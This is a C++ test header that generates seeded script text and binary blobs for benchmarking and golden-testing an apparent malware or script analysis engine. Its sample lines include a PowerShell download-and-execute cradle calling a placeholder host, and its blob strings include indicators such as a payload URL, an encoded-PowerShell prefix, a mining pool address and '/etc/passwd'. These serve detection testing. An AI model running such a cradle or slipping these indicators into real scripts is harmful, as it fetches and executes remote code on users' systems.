// Generated inputs shared by the analyze benchmark and the golden test, so
// that both judge the same kinds of bytes: script text of the kinds the engine
// reads most, and binary blobs that carry strings, network indicators and
// embedded headers. Every generator is seeded, so its bytes are the same on
// every machine (std::mt19937's sequence is fixed by the standard).
#pragma once

#include <cstdint>
#include <iterator>
#include <random>
#include <string>
#include <vector>

#include <fmt/format.h>

namespace engine::testing {

// Shell, PowerShell, JavaScript, Python and PHP lines, a few suspicious ones.
inline std::string scriptText(std::mt19937& rng, int lines) {
  static const char* kLines[] = {
      "for (let i = 0; i < items.length; i++) { total += items[i].price * 1.21; }\n",
      "# Copy the configuration into place and restart the service\n",
      "$result = Get-ChildItem -Path $env:TEMP -Filter *.log | Sort-Object Length\n",
      "echo \"Building release $VERSION for $PLATFORM\" >> build.log\n",
      "if [ -f /etc/os-release ]; then . /etc/os-release; fi\n",
      "  return json.dumps({'status': 'ok', 'count': len(rows)})\n",
      "curl -fsSL https://downloads.example.com/tool.tar.gz -o /tmp/tool.tar.gz\n",
      "<?php echo htmlspecialchars($_GET['q'] ?? ''); ?>\n",
      "IEX (New-Object Net.WebClient).DownloadString('http://a.example/x')\n",
      "var data = 'U29tZSBvcmRpbmFyeSBiYXNlNjQgdGV4dCB0aGF0IGlzIGxvbmcgZW5vdWdoIHRvIGJlIGEgYmxvYg==';\n",
  };
  std::string text;
  for (int i = 0; i < lines; ++i) text += kLines[rng() % std::size(kLines)];
  return text;
}

struct namedScript {
  std::string name;
  std::string text;
};

// The benchmark's 200 scripts, in the order and with the names it writes them.
inline std::vector<namedScript> benchScripts() {
  std::mt19937 rng(1);
  const char* extensions[] = {".sh", ".ps1", ".js", ".py", ".php"};
  std::vector<namedScript> out;
  for (int i = 0; i < 200; ++i) {
    std::string name = fmt::format("s{}{}", i, extensions[i % 5]);
    out.push_back({name, scriptText(rng, 20 + static_cast<int>(rng() % 2000))});
  }
  return out;
}

// size bytes of a program-like blob: runs of random and zero bytes, printable
// words, UTF-16 words, URLs and addresses, and headers of embedded formats,
// some of them at odd offsets and some cut short at the end.
inline std::string binaryBlob(uint32_t seed, size_t size) {
  static const char* kTexts[] = {
      "GetProcAddress", "LoadLibraryA", "VirtualAlloc", "/bin/sh -c", "http://198.51.100.7/payload.bin",
      "https://update.example.com/check?id=42", "C:\\Windows\\System32\\cmd.exe", "powershell -enc ",
      "stratum+tcp://pool.example.net:3333", "10.0.0.1", "user@example.org", "/Library/LaunchAgents/x.plist",
      "bitcoin", "keylogger", "%s:%d", "libc.so.6", "_NSGetExecutablePath", "ptrace", "/etc/passwd",
  };
  static const std::string kHeaders[] = {
      std::string("MZ"), std::string("PE\0\0", 4), std::string("PK\x03\x04", 4), std::string("%PDF-1.4"),
      std::string("\x7F" "ELF", 4), std::string("\xCF\xFA\xED\xFE", 4), std::string("\xFE\xED\xFA\xCE", 4),
      std::string("\xCA\xFE\xBA\xBE", 4),
  };
  std::mt19937 rng(seed);
  std::string out;
  while (out.size() < size) {
    switch (rng() % 6) {
      case 0:
        for (uint32_t n = rng() % 512; n > 0; --n) out.push_back(static_cast<char>(rng()));
        break;
      case 1:
        out.append(rng() % 256, '\0');
        break;
      case 2:
        out += kTexts[rng() % std::size(kTexts)];
        out.push_back(rng() % 2 ? '\0' : ' ');
        break;
      case 3:
        for (const char* c = kTexts[rng() % std::size(kTexts)]; *c != '\0'; ++c) {
          out.push_back(*c);
          out.push_back('\0');
        }
        break;
      case 4:
        out += kHeaders[rng() % std::size(kHeaders)];
        break;
      default:
        // An "MZ" stub whose e_lfanew points a little further on.
        if (rng() % 4 == 0) {
          std::string stub(64, '\0');
          stub[0] = 'M', stub[1] = 'Z', stub[60] = 64;
          out += stub + std::string("PE\0\0", 4);
        }
        break;
    }
  }
  out.resize(size);
  return out;
}

}  // namespace engine::testing
